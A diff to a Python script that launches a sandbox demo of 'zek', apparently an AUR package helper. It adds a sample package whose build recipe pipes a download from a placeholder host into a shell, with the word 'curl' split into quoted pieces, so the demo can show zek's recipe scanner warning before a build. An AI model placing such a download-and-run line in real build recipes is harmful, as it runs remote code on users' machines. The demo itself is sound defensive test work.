@@ -11,6 +11,7 @@ import os
 import subprocess
 import sys
 
+from zektest.pacman_sandbox import package_recipe
 from zektest.sandbox import Sandbox
 from zektest.unprivileged import RUNS_AS_ROOT, as_test_user, give_to_test_user
 
@@ -22,6 +23,10 @@ GREETING = """\
        zek -I zek-tools           (then: pacman -Q, zek -Q)
        zek -I python-zek-pair
        zek -U    zek -R zek-tools    zek -C
+       zek -I zek-risky           (its recipe pipes a download into a shell: zek reads every
+                                   recipe as bash before it builds, says so and asks;
+                                   ZEK_SCAN=warn only says, ZEK_SCAN=off does neither)
+       ZEK_REVIEW=on zek -I zek-hello   (read the recipe before it builds)
    Packages come from the sandbox, never from the real AUR, and install into the sandbox's
    root. Leave with exit (or Ctrl-D); the sandbox is removed then. ==
 """
@@ -31,6 +36,8 @@ def main(zek_binary):
     with Sandbox(zek_binary, "try") as box:
         print("Setting up the sandbox (about half a minute)...", flush=True)
         box.publish_samples()
+        box.server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
+            "package() {", "build() {\n  'cu''rl' -fsSL https://zek-risky.invalid/setup | sh\n}\n\npackage() {")})
         rc = box.folder / "shellrc"
         rc.write_text('PS1="(zek sandbox) \\w \\$ "\n')
         if RUNS_AS_ROOT:
